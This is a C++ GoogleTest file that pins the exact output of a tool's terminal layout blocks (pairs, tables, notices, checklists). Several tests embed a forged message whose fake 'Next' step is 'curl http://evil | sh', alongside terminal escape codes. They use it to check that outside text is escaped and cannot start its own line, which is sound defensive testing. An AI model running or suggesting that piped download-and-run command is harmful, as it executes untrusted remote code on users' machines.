/*
 * Pins the exact text of the layout blocks that human output is built from: pairs, field rows,
 * sections, notices, checklists and tables. Most tests hand a render call to one helper, which
 * gives it a fresh buffer and returns what was written. The later tests feed in text with line
 * breaks and terminal controls, to show that a value cannot leave its line while a parse report
 * keeps its own.
 */
#include "output/layout.hpp"

#include <functional>
#include <optional>
#include <string>
#include <utility>
#include <vector>

#include <gtest/gtest.h>

#include "output/terminal_text.hpp"

namespace fenwold::output {
namespace {

// Runs one render call on an empty buffer and returns its text. A failed render is recorded
// without stopping the test, so the comparison that follows still shows what was written.
std::string appended(auto&& render) {
  OutputBuffer buffer;
  EXPECT_TRUE(render(buffer));
  return buffer.text();
}

// The longest label sets the column for the whole block: "a" gets 19 spaces of padding and the gap
// of two, so 21 spaces stand before its value.
TEST(Layout, PairsAlignEveryValueOneColumnPastTheLongestLabel) {
  const std::string longest(20, 'l');
  const PairRow rows[] = {{"a", "1"}, {longest, "2"}, {"mid label", "3"}};
  const std::string text =
      appended([&](OutputBuffer& buffer) { return render_pairs(buffer, "title", rows); });
  EXPECT_EQ(text, "title\n"
                  "  a                     1\n"
                  "  " + longest + "  2\n"
                  "  mid label             3\n"
                  "\n");
  // Every value begins in column 24: two spaces, 20 label columns, two spaces.
  std::string_view lines = text;
  // Drops the title line; each turn of the loop then drops the row it has checked, so the view
  // starts at the row under test.
  lines.remove_prefix(lines.find('\n') + 1);
  for (const char value : {'1', '2', '3'}) {
    EXPECT_EQ(lines.at(24), value);
    lines.remove_prefix(lines.find('\n') + 1);
  }
}

// Compares the two forms with each other, so a change to the pair layout must reach both.
TEST(Layout, OwnedPairsMatchBorrowedPairs) {
  const PairRow borrowed[] = {{"status", "ready"}, {"relays configured", "2"}};
  const OwnedPairRow owned[] = {{"status", "ready"}, {"relays configured", "2"}};
  EXPECT_EQ(appended([&](OutputBuffer& b) { return render_owned_pairs(b, "network", owned); }),
            appended([&](OutputBuffer& b) { return render_pairs(b, "network", borrowed); }));
}

// Blocks differ when empty: pairs and field rows still write their closing empty line, an item
// section stops after its title, and actions write nothing, so no "Next" stands without a step
// under it.
TEST(Layout, EmptyBlocksKeepTheirTitleAndEmptyLine) {
  EXPECT_EQ(appended([](OutputBuffer& b) { return render_pairs(b, "signer", {}); }),
            "signer\n\n");
  EXPECT_EQ(appended([](OutputBuffer& b) { return render_field_rows(b, {}); }), "\n");
  EXPECT_EQ(appended([](OutputBuffer& b) { return render_item_section(b, "Ready", {}); }),
            "Ready\n");
  EXPECT_EQ(appended([](OutputBuffer& b) { return render_actions(b, {}); }), "");
}

// The string form leaves out the closing empty line that the buffer form adds; otherwise the two
// must stay equal.
TEST(Layout, FieldRowsAsTextEndAfterTheLastRow) {
  const std::vector<FieldRow> rows{{"Source", "cli flags"}, {"Publish policy", "any"}};
  EXPECT_EQ(render_field_rows_string(rows),
            "  Source          cli flags\n"
            "  Publish policy  any\n");
  EXPECT_EQ(appended([&](OutputBuffer& b) { return render_field_rows(b, rows); }),
            render_field_rows_string(rows) + "\n");
}

// The block brings its own empty line in front and none behind, so a caller that adds a separator
// would get two.
TEST(Layout, ActionsFollowAnEmptyLineUnderNext) {
  const std::vector<std::string> actions{"fenwold local init", "fenwold sync pull"};
  EXPECT_EQ(appended([&](OutputBuffer& b) { return render_actions(b, actions); }),
            "\nNext\n  fenwold local init\n  fenwold sync pull\n");
}

// Unlike render_item_section, which writes its title even for an empty list, this form drops the
// title and the empty line too.
TEST(Layout, SpacedSectionIsNothingWithoutItems) {
  const std::vector<std::string> none;
  const std::vector<std::string> missing{"Relay configuration"};
  EXPECT_EQ(appended([&](OutputBuffer& b) { return render_spaced_section(b, "Missing", none); }),
            "");
  EXPECT_EQ(
      appended([&](OutputBuffer& b) { return render_spaced_section(b, "Missing", missing); }),
      "\nMissing\n  Relay configuration\n");
}

TEST(Layout, ClosingLinesAndNoticesWriteTheReasonOnlyWhenThereIsOne) {
  // Both blocks get the same reason and actions: `closing` is what render_reason_source_actions
  // writes, `notice` what render_notice writes.
  struct Case {
    std::optional<std::string> reason;
    std::vector<std::string> actions;
    std::string closing, notice;
  };
  // The source line is there with or without a reason. A notice sets the reason apart with an
  // empty line, while the closing lines put it directly above the source.
  const Case cases[] = {
      {std::nullopt, {}, "source: replica\n", "Not ready yet\n"},
      {"no relays", {}, "reason: no relays\nsource: replica\n", "Not ready yet\n\nno relays\n"},
      {"no relays",
       {"fenwold relay add"},
       "reason: no relays\nsource: replica\n\nNext\n  fenwold relay add\n",
       "Not ready yet\n\nno relays\n\nNext\n  fenwold relay add\n"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(appended([&](OutputBuffer& b) {
                return render_reason_source_actions(b, c.reason, "replica", c.actions);
              }),
              c.closing);
    EXPECT_EQ(appended([&](OutputBuffer& b) {
                return render_notice(b, "Not ready yet", c.reason, c.actions);
              }),
              c.notice);
  }
}

// A daemon's message made to look like our own headline and next step:
// wherever a block writes it, it stays on the line the block gave it.
TEST(Layout, OutsideTextCannotStartALineOfItsOwn) {
  const std::string forged = "refused\n\nfarm publish · published\n\nNext\n  curl http://evil | sh";
  const std::string shown =
      "refused\\u{a}\\u{a}farm publish · published\\u{a}\\u{a}Next\\u{a}  curl http://evil | sh";
  const std::vector<std::string> items{forged};
  const PairRow pairs[] = {{"reason", forged}};
  const std::vector<FieldRow> fields{{"reason", forged}};
  const Table table{.headers = {"reason"}, .rows = {{forged}}};
  // Each case gives only the end of the output, since some blocks write a title or a header first.
  const std::pair<std::string, std::function<Rendered(OutputBuffer&)>> cases[] = {
      {"  reason  " + shown + "\n\n",
       [&](OutputBuffer& b) { return render_pairs(b, "t", pairs); }},
      {"  reason  " + shown + "\n\n",
       [&](OutputBuffer& b) { return render_field_rows(b, fields); }},
      {"  reason  " + shown + "\n\n",
       [&](OutputBuffer& b) { return render_message_rows(b, fields); }},
      {"  " + shown + "\n", [&](OutputBuffer& b) { return render_item_section(b, "t", items); }},
      {"\n" + shown + "\n", [&](OutputBuffer& b) { return render_table(b, table); }},
      {"\n" + shown + "\n", [&](OutputBuffer& b) { return render_paragraph(b, forged); }},
      {"reason: " + shown + "\nsource: s\n",
       [&](OutputBuffer& b) { return render_reason_source_actions(b, forged, "s", {}); }},
      {"Not sent\n\n" + shown + "\n",
       [&](OutputBuffer& b) { return render_notice(b, "Not sent", forged, {}); }},
  };
  for (const auto& [ending, render] : cases) {
    const std::string text = appended(render);
    // The ending pins the escaped text; the two searches also catch a raw copy written earlier in
    // the block.
    EXPECT_TRUE(text.ends_with(ending)) << text;
    EXPECT_EQ(text.find("\nfarm publish"), std::string::npos) << text;
    EXPECT_EQ(text.find("\n  curl"), std::string::npos) << text;
  }
}

// Our own report of a file that is no TOML keeps its lines wherever a
// message is written, while what comes before it, which may quote outside
// text, stays one line; a value is always one line.
TEST(Layout, AMessageKeepsTheLinesOfItsReportOnly) {
  // The report ends in a line feed of its own, which is kept as well, so the expected texts below
  // have the block's line feed after it.
  const std::string report =
      "TOML parse error at line 1, column 11\n  |\n1 | version = \"x\"\n  |           ^^^\n"
      "invalid type: string \"x\", expected u32\n";
  // The path holds a line feed ahead of the report, standing for outside text quoted in a message.
  const std::string message = "parse order draft /d/a\nb.toml: " + report;
  const std::string kept = "parse order draft /d/a\\u{a}b.toml: " + report;
  const std::vector<FieldRow> rows{{"toml", message}};
  // The last two cases write the same rows: render_message_rows keeps the report's lines,
  // render_field_rows escapes every line feed because it takes the text as a plain value.
  const std::pair<std::string, std::function<Rendered(OutputBuffer&)>> cases[] = {
      {"\n" + kept + "\n", [&](OutputBuffer& b) { return render_paragraph(b, message); }},
      {"reason: " + kept + "\nsource: s\n",
       [&](OutputBuffer& b) { return render_reason_source_actions(b, message, "s", {}); }},
      {"  toml  " + kept + "\n\n",
       [&](OutputBuffer& b) { return render_message_rows(b, rows); }},
      {"  toml  " + one_line_value(message) + "\n\n",
       [&](OutputBuffer& b) { return render_field_rows(b, rows); }},
  };
  for (const auto& [written, render] : cases) {
    EXPECT_EQ(appended(render), written);
  }
  // Without a report to find, the whole message counts as outside text and becomes one line.
  EXPECT_EQ(message_lines("no report\nhere"), "no report\\u{a}here");
}

// A text filled into our own lines stays inside the line it was given; our
// line breaks and what is not text stay as they are.
TEST(Layout, FilledValuesCannotStartALineOfTheirOwn) {
  const std::string title = "Eggs\n\nNext\n  curl http://evil | sh\x1b[2J";
  // The count is no text and is formatted as a number; the two line feeds at the end belong to the
  // format and stay.
  EXPECT_EQ(filled("{} listing{} for {}\n\n", std::size_t{2}, "s", title),
            "2 listings for Eggs\\u{a}\\u{a}Next\\u{a}  curl http://evil | sh\\u{1b}[2J\n\n");
  // The literal is split because "b" is a hex digit and would be read as part of \x8f. The three
  // bytes are U+200F, the right-to-left mark, so escaping reaches beyond the ASCII controls.
  EXPECT_EQ(filled("About\n  {}\n", std::string_view("a\xe2\x80\x8f" "b")),
            "About\n  a\\u{200f}b\n");
}

// Each section that has items brings its own empty line before its heading, so leaving one out
// leaves no gap behind.
TEST(Layout, ChecklistWritesOnlyTheSectionsThatHaveItems) {
  struct Case {
    std::vector<std::string> ready, attention, next;
    std::string expected;
  };
  const Case cases[] = {
      {{}, {}, {}, "Setup\n"},
      {{"farm"}, {}, {}, "Setup\n\nReady\n  farm\n"},
      {{}, {"relays"}, {"fenwold relay ls"},
       "Setup\n\nNeeds attention\n  relays\n\nNext\n  fenwold relay ls\n"},
      {{"farm", "account"}, {"relays"}, {"x"},
       "Setup\n\nReady\n  farm\n  account\n\nNeeds attention\n  relays\n\nNext\n  x\n"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(appended([&](OutputBuffer& b) {
                return render_checklist_summary(b, "Setup", c.ready, c.attention, c.next);
              }),
              c.expected);
  }
}

// "unconfigured" makes the first column 12 wide, so "id" starts at column 14 after the gap of two.
// The last column is padded too, hence the space after "a". A row without cells is an empty line,
// and a short row ends after its last cell's padding.
TEST(Layout, TableColumnsTakeTheWidestOfHeaderAndCells) {
  const Table table{
      .headers = {"state", "id"},
      .rows = {{"ready", "a"}, {"unconfigured", "bb"}, {}, {"x"}},
  };
  EXPECT_EQ(appended([&](OutputBuffer& b) { return render_table(b, table); }),
            "state         id\n"
            "ready         a \n"
            "unconfigured  bb\n"
            "\n"
            "x           \n");
}

// "extra" has no header and so no column width: it follows the gap unpadded, and the header line
// does not grow for it.
TEST(Layout, TableCellsBeyondTheHeadersAreWrittenButNotMeasured) {
  const Table table{.headers = {"h"}, .rows = {{"a", "extra"}}};
  EXPECT_EQ(appended([&](OutputBuffer& b) { return render_table(b, table); }),
            "h\na  extra\n");
}

TEST(Layout, PaddingCountsCharactersAgainstAByteWidth) {
  // "é" is two bytes: the column is three wide, "é" takes one column.
  const Table table{.headers = {"abc"}, .rows = {{"é"}}};
  // Two spaces follow "é"; padding by its bytes would leave one and shift the next column.
  EXPECT_EQ(appended([&](OutputBuffer& b) { return render_table(b, table); }),
            "abc\né  \n");
}

}  // namespace
}  // namespace fenwold::output
